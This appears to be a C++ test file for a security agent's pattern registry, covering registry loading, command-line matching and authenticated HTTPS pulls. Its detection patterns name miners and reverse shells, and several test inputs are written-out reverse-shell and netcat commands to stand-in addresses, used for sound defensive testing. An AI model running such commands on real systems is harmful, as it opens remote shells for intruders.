/*
 * Follows the registry from file to match and from server to file. The matcher tests write a
 * registry into a temporary directory, build a matcher over it and check its lists, hits and log
 * lines. The PullTest cases set a reply on one shared HTTPS server, pull it and compare the stored
 * bytes. A LogCapture is opened just before the step under test, so its line counts cover that
 * step and not the preparation.
 */
#include "agent/registry.h"

#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <random>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "agent/transport.h"
#include "base/log.h"
#include "testing/files.h"
#include "testing/https_server.h"
#include "testing/temp_dir.h"

namespace bastrel::agent {
namespace {

namespace fs = std::filesystem;
using base::Json;
using base::LogCapture;
using testing::HttpsServer;
using testing::TempDir;
using namespace std::chrono_literals;

// Distinctive on purpose: tests search log lines for it to show that the key is not written there.
constexpr const char* kKey = "registry-key-0042";

using testing::read_file;

// A numeric id is shown as its JSON text, so 7 and "7" look the same here; a test that cares about
// the type must compare `id` itself.
std::vector<std::string> ids(const std::vector<PatternEntry>& entries) {
  std::vector<std::string> out;
  for (const auto& e : entries)
    out.push_back(e.id.is_string() ? e.id.get<std::string>() : e.id.dump());
  return out;
}

// A matcher over a registry file with the given text (none when nullopt).
struct Fixture {
  // With nullopt nothing is written, so the registry directory is not prepared either and the
  // matcher meets a missing file.
  explicit Fixture(std::optional<std::string> registry) {
    if (registry) dir.write("registry/patterns.json", *registry);
  }
  fs::path file() const { return dir.path() / "registry" / "patterns.json"; }
  TempDir dir;
};

// Each entry serves a rule: mixed-case texts for lower-casing, a missing severity for the default,
// a second "xmrig" for duplicate ids, an empty text held back by its source list, a numeric id,
// and two entries ("doc", "odd") that must load without adding a pattern.
const char* kRegistry = R"({
  "version": 3,
  "patterns": [
    {"id": "xmrig", "name": "Miner", "severity": "HIGH", "family": "cryptominer",
     "runtime": {"type": "command_match", "patterns": ["XMRig", "--donate-level"]}},
    {"id": "revsh", "name": "Reverse shell", "family": "shell",
     "runtime": {"type": "command_match", "patterns": ["/dev/tcp/"],
                 "requires_source": ["Bash", "sh -i"]}},
    {"id": "pickle", "name": "Pickle load",
     "runtime": {"type": "function_call", "module": "Pickle", "functions": ["loads", "Load"]}},
    {"id": "xmrig", "name": "Miner again", "severity": "LOW",
     "runtime": {"type": "command_match", "patterns": ["stratum+tcp"]}},
    {"id": "any", "name": "Everything",
     "runtime": {"type": "command_match", "patterns": [""], "requires_source": ["EVERY-thing"]}},
    {"id": 7, "name": "Numeric id", "runtime": {"type": "command_match", "patterns": ["numeric"]}},
    {"id": "doc", "name": "No runtime"},
    {"id": "odd", "runtime": {"type": "yara", "patterns": ["never"]}}
  ]
})";

TEST(PatternMatcherTest, LoadsBothListsInOrder) {
  // Opened before the matcher is built, because the constructor already loads and logs.
  LogCapture logs;
  Fixture f(kRegistry);
  PatternMatcher m(f.dir.path());
  // Two texts from the first "xmrig" and one each from "revsh", the second "xmrig", "any" and the
  // numeric entry make 6. "doc" and "odd" add none.
  ASSERT_EQ(m.command_patterns.size(), 6u);
  ASSERT_EQ(m.function_patterns.size(), 2u);
  EXPECT_EQ(m.pattern_count(), 8u);
  std::vector<std::string> texts;
  for (const auto& p : m.command_patterns) texts.push_back(p.text);
  EXPECT_EQ(texts, (std::vector<std::string>{"xmrig", "--donate-level", "/dev/tcp/", "stratum+tcp",
                                             "", "numeric"}));
  EXPECT_EQ(m.command_patterns[2].requires_source, (std::vector<std::string>{"bash", "sh -i"}));
  EXPECT_EQ(m.function_patterns[0].text, "pickle.loads");
  EXPECT_EQ(m.function_patterns[1].text, "pickle.load");
  // One summary per entry, shared by its patterns, with the defaults filled in.
  EXPECT_EQ(m.command_patterns[0].entry, m.command_patterns[1].entry);
  // Dereferenced to compare contents; the check before it compares pointers, which is what proves
  // the sharing.
  EXPECT_EQ(*m.command_patterns[2].entry,
            (PatternEntry{"revsh", "Reverse shell", "MEDIUM", "shell"}));
  EXPECT_EQ(*m.function_patterns[0].entry, (PatternEntry{"pickle", "Pickle load", "MEDIUM", ""}));
  EXPECT_EQ(logs.messages(),
            (std::vector<std::string>{"Registry loaded: 6 command + 2 function patterns"}));
}

TEST(PatternMatcherTest, MissingOrBrokenFilesLeaveWhatWasReadBeforeTheError) {
  struct Case {
    std::string name;
    std::optional<std::string> file;
    std::size_t commands;
    std::string log;  // the one expected line (a prefix of it)
  };
  // The counts show where reading stops. In "entry without id", x and y of entry 0 stay, while w
  // of entry 2 is never reached. In "pattern that is not text", the good "x" is lost as well,
  // because a list is checked in full before any of it is added.
  const Case cases[] = {
      {"missing", std::nullopt, 0, "WARNING No pattern registry found — running without detection"},
      {"empty file", "", 0, "WARNING Registry load failed: "},
      {"invalid JSON", R"({"patterns": [)", 0, "WARNING Registry load failed: "},
      {"a list", R"([{"id": "a"}])", 0,
       "WARNING Registry load failed: the registry must be a JSON object"},
      {"no patterns key", R"({"other": 1})", 0,
       "INFO Registry loaded: 0 command + 0 function patterns"},
      {"patterns is text", R"({"patterns": "abc"})", 0,
       "WARNING Registry load failed: \"patterns\" must be a list"},
      {"entry without id",
       R"({"patterns": [{"id": "a", "runtime": {"type": "command_match", "patterns": ["x", "y"]}},
                        {"runtime": {"type": "command_match", "patterns": ["z"]}},
                        {"id": "c", "runtime": {"type": "command_match", "patterns": ["w"]}}]})",
       2, "WARNING Registry load failed: entry 1 has no \"id\""},
      {"pattern that is not text",
       R"({"patterns": [{"id": "a", "runtime": {"type": "command_match", "patterns": ["x", 5]}}]})",
       0, "WARNING Registry load failed: entry 0: \"patterns\" must hold text only"},
      {"name that is not text",
       R"({"patterns": [{"id": "a", "runtime": {"type": "command_match", "patterns": ["x"]}},
                        {"id": "b", "name": null}]})",
       1, "WARNING Registry load failed: entry 1: \"name\" must be text"},
      {"runtime that is not an object", R"({"patterns": [{"id": "a", "runtime": []}]})", 0,
       "WARNING Registry load failed: entry 0: \"runtime\" must be an object"},
      {"invalid UTF-8", "{\"patterns\": [{\"id\": \"\xff\"}]}", 0,
       "WARNING Registry load failed: "},
  };
  // Each case gets its own directory and capture, so neither files nor log lines carry over.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    LogCapture logs;
    Fixture f(c.file);
    PatternMatcher m(f.dir.path());
    EXPECT_EQ(m.command_patterns.size(), c.commands);
    EXPECT_TRUE(m.function_patterns.empty());
    auto records = logs.records();
    ASSERT_EQ(records.size(), 1u);
    std::string line = records[0].level + " " + records[0].message;
    // Only the beginning is compared, since some messages go on with details such as the parser's
    // own wording.
    EXPECT_EQ(line.substr(0, c.log.size()), c.log) << line;
    EXPECT_EQ(records[0].logger, "varnel_beta");
  }
}

TEST(PatternMatcherTest, ReloadRebuildsFromScratch) {
  Fixture f(kRegistry);
  PatternMatcher m(f.dir.path());
  f.dir.write(
      "registry/patterns.json",
      R"({"patterns": [{"id": "n", "runtime": {"type": "command_match", "patterns": ["new"]}}]})");
  // The new file has one command pattern and no function pattern; anything more would be left over
  // from the first load.
  m.reload();
  ASSERT_EQ(m.command_patterns.size(), 1u);
  EXPECT_TRUE(m.function_patterns.empty());
  // With the file gone, a reload must empty the lists and not keep "new" in force.
  fs::remove(f.file());
  m.reload();
  EXPECT_EQ(m.pattern_count(), 0u);
}

TEST(PatternMatcherTest, MatchRules) {
  Fixture f(kRegistry);
  PatternMatcher m(f.dir.path());
  struct Case {
    std::string command;
    std::vector<std::string> command_hits;
    std::vector<std::string> process_hits;
  };
  // Every command runs through both functions, and the expected lists differ only where a function
  // pattern hits. The nc line contains "/dev/tcp/" but neither "bash" nor "sh -i" (it has "sh 1"),
  // so "revsh" stays silent. "pickle.loads" contains "pickle.load" too, so two patterns hit but
  // one entry is reported.
  const Case cases[] = {
      {"/usr/bin/true", {}, {}},
      // The first entry with an id wins; its duplicate adds nothing.
      {"./xmrig --url stratum+tcp://pool:3333 --donate-level 1", {"xmrig"}, {"xmrig"}},
      {"./miner -o STRATUM+TCP://pool", {"xmrig"}, {"xmrig"}},
      // requires_source: one listed text must be there too, in any case.
      {"BASH -c 'exec 5<>/dev/tcp/10.0.0.1/4444'", {"revsh"}, {"revsh"}},
      {"nc -e /bin/sh 1.2.3.4 < /dev/tcp/x", {}, {}},
      {"python3 -c 'import pickle; pickle.loads(data)'", {}, {"pickle"}},
      {"python3 -c 'PICKLE.LOAD(f)'", {}, {"pickle"}},
      // An empty pattern hits everything that satisfies its source list.
      {"every-thing goes", {"any"}, {"any"}},
      // Command hits come before function hits; each entry once.
      {"xmrig pickle.loads pickle.load EVERY-THING numeric",
       {"xmrig", "any", "7"},
       {"xmrig", "any", "7", "pickle"}},
      {"never yara", {}, {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.command);
    EXPECT_EQ(ids(m.match_command(c.command)), c.command_hits);
    EXPECT_EQ(ids(m.match_process(c.command)), c.process_hits);
  }
  // Severities are reported as stored.
  auto hits = m.match_command("xmrig");
  ASSERT_EQ(hits.size(), 1u);
  EXPECT_EQ(hits[0], (PatternEntry{"xmrig", "Miner", "HIGH", "cryptominer"}));
  // Compared as JSON, because ids() would also accept the text "7".
  EXPECT_EQ(m.match_command("numeric")[0].id, Json(7));
}

TEST(PatternMatcherTest, CommandLinesThatAreNotTextStillMatch) {
  Fixture f(
      R"({"patterns": [{"id": "a", "runtime": {"type": "command_match", "patterns": ["evil"]}}]})");
  PatternMatcher m(f.dir.path());
  // These nine bytes are not valid UTF-8: 0xff and 0xfe never occur in it, and 0xc3 lacks its
  // second byte. The search must still find "evil" among them.
  EXPECT_EQ(ids(m.match_process(std::string("\xff\xfe EVIL \xc3", 9))),
            (std::vector<std::string>{"a"}));
}

// Pulls against a real HTTPS server trusted through SSL_CERT_FILE.
class PullTest : public ::testing::Test {
 protected:
  // One server serves the whole suite. The certificate variable belongs to the process, so clients
  // made later, also in a forked child, inherit it.
  static void SetUpTestSuite() {
    server_ = new HttpsServer();
    ::setenv("SSL_CERT_FILE", server_->cert_file().c_str(), 1);
  }
  static void TearDownTestSuite() {
    ::unsetenv("SSL_CERT_FILE");
    delete server_;
  }
  // `mode` selects how the server behaves: the tests use "answer" for a normal reply, "cut" for a
  // body that breaks off and "hang" for no reply in time.
  void serve(const std::string& body, int status = 200, const std::string& mode = "answer") {
    server_->set_route("/api/registry", {.status = status, .body = body, .mode = mode});
  }
  // Builds a new client for each call, so no client state passes from one pull to the next.
  bool pull() { return pull_registry({server_->url(), std::string(kKey)}, file()); }
  fs::path file() const { return dir_.path() / "registry" / "patterns.json"; }
  void store(const std::string& text) { dir_.write("registry/patterns.json", text); }

  // Static, unlike dir_: GoogleTest makes a new fixture object for each test, which gives every
  // test an empty directory but the same server.
  static HttpsServer* server_;
  TempDir dir_;
};
HttpsServer* PullTest::server_ = nullptr;

TEST_F(PullTest, NothingIsAskedWithoutUrlAndKey) {
  LogCapture logs;
  // The server is shared with other tests, so the request count is compared with its value before
  // the calls, not with zero.
  size_t before = server_->requests().size();
  // An absent value and an empty text both count as not configured, for the URL and for the key.
  EXPECT_FALSE(pull_registry({std::nullopt, std::string(kKey)}, file()));
  EXPECT_FALSE(pull_registry({server_->url(), std::nullopt}, file()));
  EXPECT_FALSE(pull_registry({std::string(), std::string(kKey)}, file()));
  EXPECT_FALSE(pull_registry({server_->url(), std::string()}, file()));
  EXPECT_EQ(server_->requests().size(), before);
  EXPECT_TRUE(logs.records().empty());
}

TEST_F(PullTest, StoresTheReplyByteForByteAndOnlyWhenItChanged) {
  // Odd spacing, non-ASCII text and a missing final newline are all kept.
  const std::string body =
      "{\"patterns\":[{\"id\":\"a\",\"name\":\"caf\xc3\xa9\",\"runtime\":{\"type\":\"command_"
      "match\","
      "\"patterns\":[\"evil\"]}}],   \"extra\": {\"k\": [1, 2]}}";
  serve(body);
  {
    LogCapture logs;
    // An assertion, because the checks that follow need the file to exist.
    ASSERT_TRUE(pull());
    EXPECT_EQ(read_file(file()), body);
    EXPECT_EQ(logs.messages(),
              (std::vector<std::string>{fmt::format("Registry updated from server: 1 patterns ({})",
                                                    md5_hex(body).substr(0, 8))}));
    auto req = server_->requests().back();
    EXPECT_EQ(req.method, "GET");
    EXPECT_EQ(req.path, "/api/registry");
    // The key travels in this header as a bearer token.
    EXPECT_EQ(req.header("Authorization"), std::string("Bearer ") + kKey);
  }
  struct stat before {};
  ASSERT_EQ(::stat(file().c_str(), &before), 0);
  // The mask removes the file type bits and leaves the permissions, with set-id and sticky bits
  // included.
  EXPECT_EQ(before.st_mode & 07777, 0600u) << "the registry is readable by others";
  {
    // The same bytes again: no write, no log line.
    LogCapture logs;
    EXPECT_FALSE(pull());
    EXPECT_TRUE(logs.records().empty());
    struct stat after {};
    ASSERT_EQ(::stat(file().c_str(), &after), 0);
    // A pull that writes renames a new temporary file over the old one, which would change the
    // inode number even if the bytes were equal.
    EXPECT_EQ(after.st_ino, before.st_ino) << "the file was replaced";
  }
  {
    // Only white space differs: that is a different file.
    serve(body + "\n");
    LogCapture logs;
    EXPECT_TRUE(pull());
    EXPECT_EQ(read_file(file()), body + "\n");
  }
}

TEST_F(PullTest, UnusableRepliesKeepTheStoredFile) {
  const std::string stored = R"({"patterns": [{"id": "old"}]})";
  const std::string unexpected =
      "WARNING Registry pull: unexpected/empty response — keeping current patterns";
  const std::string failed = "WARNING Registry pull failed — keeping current patterns: ";
  struct Case {
    std::string name;
    int status;
    std::string body;
    std::string mode;
    std::string log;  // the one expected line (a prefix of it)
  };
  // The cases fall into two groups. A missing or falsy "patterns" gives the "unexpected/empty"
  // warning; a reply that makes the pull throw gives the "failed" warning. The number 5 is in the
  // second group: it is truthy, but it has no elements to count.
  const Case cases[] = {
      {"empty patterns list", 200, R"({"patterns": []})", "answer", unexpected},
      {"patterns null", 200, R"({"patterns": null})", "answer", unexpected},
      {"patterns false", 200, R"({"patterns": false})", "answer", unexpected},
      {"patterns zero", 200, R"({"patterns": 0})", "answer", unexpected},
      {"patterns empty text", 200, R"({"patterns": ""})", "answer", unexpected},
      {"patterns empty object", 200, R"({"patterns": {}})", "answer", unexpected},
      {"no patterns", 200, R"({"version": 4})", "answer", unexpected},
      {"a JSON list", 200, R"([{"patterns": [1]}])", "answer", unexpected},
      {"a JSON text", 200, R"("patterns")", "answer", unexpected},
      {"empty body", 200, "", "answer", failed},
      {"invalid JSON", 200, R"({"patterns": [)", "answer", failed},
      {"patterns a number", 200, R"({"patterns": 5})", "answer", failed},
      {"HTTP 401", 401, R"({"patterns": [{"id": "x"}]})", "answer", failed + "HTTP status 401"},
      {"HTTP 500", 500, "", "answer", failed + "HTTP status 500"},
      {"cut off mid-body", 200, R"({"patterns": [{"id": "new", "name": "long enough"}]})", "cut",
       failed},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Stored anew for every case, so a case that wrongly replaced the file cannot upset the ones
    // after it.
    store(stored);
    serve(c.body, c.status, c.mode);
    LogCapture logs;
    EXPECT_FALSE(pull());
    EXPECT_EQ(read_file(file()), stored);
    auto records = logs.records();
    ASSERT_EQ(records.size(), 1u);
    std::string line = records[0].level + " " + records[0].message;
    EXPECT_EQ(line.substr(0, c.log.size()), c.log) << line;
    EXPECT_EQ(line.find(kKey), std::string::npos);
  }
}

TEST_F(PullTest, NetworkFailuresAreLoggedWithoutTheKey) {
  store(R"({"patterns": [{"id": "old"}]})");
  serve("", 200, "hang");
  LogCapture logs;
  auto start = std::chrono::steady_clock::now();
  // The short timeout replaces the 15 second default. The 5 second limit leaves room for a slow
  // machine and still shows that the argument was used.
  EXPECT_FALSE(pull_registry({server_->url(), std::string(kKey)}, file(), 800ms));
  EXPECT_LT(std::chrono::steady_clock::now() - start, 5s);
  // Nothing is expected to listen on port 1 of the local host, so this fails while connecting,
  // where the first call fails while waiting for a reply.
  EXPECT_FALSE(pull_registry({"https://127.0.0.1:1", std::string(kKey)}, file()));
  auto warnings = logs.messages("WARNING");
  // One line for each of the two failed pulls.
  ASSERT_EQ(warnings.size(), 2u);
  for (const auto& w : warnings) {
    EXPECT_TRUE(w.starts_with("Registry pull failed — keeping current patterns: ")) << w;
    EXPECT_EQ(w.find(kKey), std::string::npos) << w;
  }
}

TEST_F(PullTest, CreatesTheRegistryDirectoryAndToleratesATrailingSlash) {
  TempDir other;
  // None of the directories below `other` exist yet, so the pull has to create a, b and registry
  // itself.
  fs::path nested = other.path() / "a" / "b" / "registry" / "patterns.json";
  const std::string body = R"({"patterns": [{"id": "z"}]})";
  serve(body);
  // Joined as it stands, this URL would give "///api/registry"; the path recorded by the server
  // shows that the extra slashes are dropped.
  EXPECT_TRUE(pull_registry({server_->url() + "//", std::string(kKey)}, nested));
  EXPECT_EQ(read_file(nested), body);
  EXPECT_EQ(server_->requests().back().path, "/api/registry");
}

TEST_F(PullTest, FailedWriteOrRenameKeepsTheStoredFile) {
  const std::string stored = R"({"patterns": [{"id": "old"}]})";
  serve(R"({"patterns": [{"id": "new"}]})");
  {
    // The temporary file cannot be written.
    store(stored);
    // A directory under the temporary file's name cannot be opened for writing, so the pull fails
    // before it gets near the stored file.
    fs::create_directories(dir_.path() / "registry" / "patterns.json.tmp" / "x");
    LogCapture logs;
    EXPECT_FALSE(pull());
    EXPECT_EQ(read_file(file()), stored);
    ASSERT_EQ(logs.messages("WARNING").size(), 1u);
    // Cleared away so that it cannot be the cause of the failure in the next block.
    fs::remove_all(dir_.path() / "registry" / "patterns.json.tmp");
  }
  {
    // The rename fails: something that is not a file stands in the way.
    fs::remove(file());
    // The entry inside keeps the directory from being empty, so it cannot be replaced as an empty
    // one might be.
    fs::create_directories(file() / "x");
    LogCapture logs;
    EXPECT_FALSE(pull());
    EXPECT_TRUE(fs::is_directory(file()));
    ASSERT_EQ(logs.messages("WARNING").size(), 1u);
  }
}

TEST_F(PullTest, LeftoverTemporaryFileDoesNotMatter) {
  store(R"({"patterns": [{"id": "old"}]})");
  const auto leftover = dir_.write("registry/patterns.json.tmp", R"({"patterns": [{"id": "half)");
  // Set explicitly to a mode that is plainly too open. open ignores its mode argument for an
  // existing file, so only the later fchmod can bring it down to 0600.
  ASSERT_EQ(::chmod(leftover.c_str(), 0666), 0);
  const std::string body = R"({"patterns": [{"id": "new"}]})";
  serve(body);
  EXPECT_TRUE(pull());
  // Equality also proves that the leftover was truncated and not appended to.
  EXPECT_EQ(read_file(file()), body);
  // The leftover's mode does not carry over into the registry.
  struct stat st {};
  ASSERT_EQ(::stat(file().c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0600u);
}

TEST(PatternMatcherTest, RegistryOthersCanWriteIsRefusedWithTheFix) {
  Fixture f(kRegistry);
  // Group write permission alone is enough for a refusal.
  ASSERT_EQ(::chmod(f.file().c_str(), 0664), 0);
  {
    LogCapture logs;
    PatternMatcher m(f.dir.path());
    // The contents are valid, so empty lists show that the refusal comes before any parsing.
    EXPECT_TRUE(m.command_patterns.empty());
    EXPECT_TRUE(m.function_patterns.empty());
    EXPECT_EQ(logs.messages("WARNING"),
              (std::vector<std::string>{
                  "Registry load failed: " + f.file().string() +
                  " refused because it is writable by its group (mode 0664); fix it with: "
                  "chmod go-w '" +
                  f.file().string() + "'"}));
  }
  // Reading by others is accepted; with the write permission gone, the same file gives its 6
  // command patterns.
  ASSERT_EQ(::chmod(f.file().c_str(), 0644), 0);
  PatternMatcher m(f.dir.path());
  EXPECT_EQ(m.command_patterns.size(), 6u);
}

// A pull killed at any moment leaves either the old or the new file whole,
// and a reader never sees anything else while pulls go on.
TEST_F(PullTest, PullKilledAtAnyMomentLeavesACompleteFile) {
  // Large enough that writing takes a while.
  std::string a = R"({"patterns": [)", b = a;
  // The entries of `a` and `b` differ in every id and in length, so a mixture of the two texts
  // could not equal either.
  for (int i = 0; i < 1500; ++i) {
    // The doubled braces are how fmt writes a single literal one; the lone {} takes `i`.
    a += fmt::format(
        R"({{"id": "a{}", "runtime": {{"type": "command_match", "patterns": ["x"]}}}},)", i);
    b += fmt::format(R"({{"id": "b{}"}},)", i);
  }
  // The closing entry has no comma after it, which makes the list valid JSON.
  a += R"({"id": "end"}]})";
  b += R"({"id": "end"}]})";
  // Alternating replies keep the child writing: with a single body, every pull after the first
  // would find an equal hash and leave the file alone.
  server_->set_route("/api/registry", {.cycle = {a, b}});
  // Stored before the first fork, so the reader below finds a complete file from the start.
  store(a);

  // A fixed seed repeats the same delays in each run, although where in a pull the kill lands
  // still depends on scheduling.
  std::mt19937 rng(12345);
  std::uniform_int_distribution<int> delay_us(0, 300'000);
  constexpr int kRounds = 20;
  int kills = 0;
  for (int round = 0; round < kRounds; ++round) {
    pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      // An ordinary exit such as this one is not counted as a kill, so the final count would
      // expose it.
      if (std::freopen("/dev/null", "w", stdout) == nullptr) ::_exit(125);
      // The child never leaves this loop, so it runs no destructor and cannot delete the directory
      // it shares with the parent.
      for (;;) pull();
    }
    // Declared outside the block because the guard fills it in when the block ends, and it is read
    // after that.
    int status = 0;
    {
      // Killed and reaped however the checks below end.
      auto stop_child = [&](pid_t* pid) {
        ::kill(*pid, SIGKILL);
        ::waitpid(*pid, &status, 0);
      };
      // unique_ptr serves as a scope guard: it holds the address of `child`, and its deleter kills
      // and reaps instead of freeing. A failing ASSERT returns from the test at once, and even
      // then the child is stopped.
      std::unique_ptr<pid_t, decltype(stop_child)> guard(&child, stop_child);
      // Read along while it pulls: a reader never sees a half-written file.
      auto kill_at = std::chrono::steady_clock::now() + std::chrono::microseconds(delay_us(rng));
      while (std::chrono::steady_clock::now() < kill_at) {
        std::string seen = read_file(file());
        ASSERT_TRUE(seen == a || seen == b) << "round " << round << ": " << seen.size() << " bytes";
      }
    }
    // Counts children that died from a signal, which means they were still pulling when the guard
    // stopped them.
    kills += WIFSIGNALED(status) ? 1 : 0;
    // Read again once the child is gone: this is the state in which the kill left the file.
    std::string now = read_file(file());
    ASSERT_TRUE(now == a || now == b) << "round " << round << ": " << now.size() << " bytes";
  }
  EXPECT_EQ(kills, kRounds);
}

TEST_F(PullTest, RefreshReloadsOnlyAfterANewFile) {
  // A directory of its own, still without a registry, so the matcher starts out empty.
  TempDir program;
  const std::string first =
      R"({"patterns": [{"id": "a", "runtime": {"type": "command_match", "patterns": ["one", "two"]}},
                       {"id": "f", "runtime": {"type": "function_call", "module": "m", "functions": ["f"]}}]})";
  serve(first);
  // Built before the capture, which keeps the warning about the missing file out of the lines
  // counted below.
  PatternMatcher m(program.path());
  {
    LogCapture logs;
    refresh_registry(m, {server_->url(), std::string(kKey)});
    EXPECT_EQ(m.command_patterns.size(), 2u);
    EXPECT_EQ(m.function_patterns.size(), 1u);
    auto msgs = logs.messages();
    // The order shows the steps: the pull writes the file, the matcher loads it, and the refresh
    // reports the new totals.
    ASSERT_EQ(msgs.size(), 3u);
    // Two entries, "a" and "f", although the next line counts three patterns, because "a" has two
    // texts.
    EXPECT_TRUE(msgs[0].starts_with("Registry updated from server: 2 patterns ("));
    EXPECT_EQ(msgs[1], "Registry loaded: 2 command + 1 function patterns");
    EXPECT_EQ(msgs[2], "Patterns reloaded: 2 command + 1 function");
  }
  {
    // The server's file is unchanged, so nothing is reloaded: a change made
    // to the matcher's lists survives the refresh.
    m.command_patterns.pop_back();
    LogCapture logs;
    refresh_registry(m, {server_->url(), std::string(kKey)});
    // A reload would have brought the removed pattern back and made this 2.
    EXPECT_EQ(m.command_patterns.size(), 1u);
    EXPECT_TRUE(logs.records().empty());
  }
  {
    // A failing pull keeps the patterns in force.
    serve("", 401);
    LogCapture logs;
    refresh_registry(m, {server_->url(), std::string(kKey)});
    EXPECT_EQ(m.command_patterns.size(), 1u);
    // The one line is the failed pull's warning; the refresh adds none of its own.
    EXPECT_EQ(logs.messages().size(), 1u);
  }
  {
    // No key: no request, no line.
    size_t before = server_->requests().size();
    LogCapture logs;
    refresh_registry(m, {server_->url(), std::nullopt});
    // The route still answers 401, so a request made by mistake would show up both here and as a
    // log line.
    EXPECT_EQ(server_->requests().size(), before);
    EXPECT_TRUE(logs.records().empty());
  }
}

}  // namespace
}  // namespace bastrel::agent
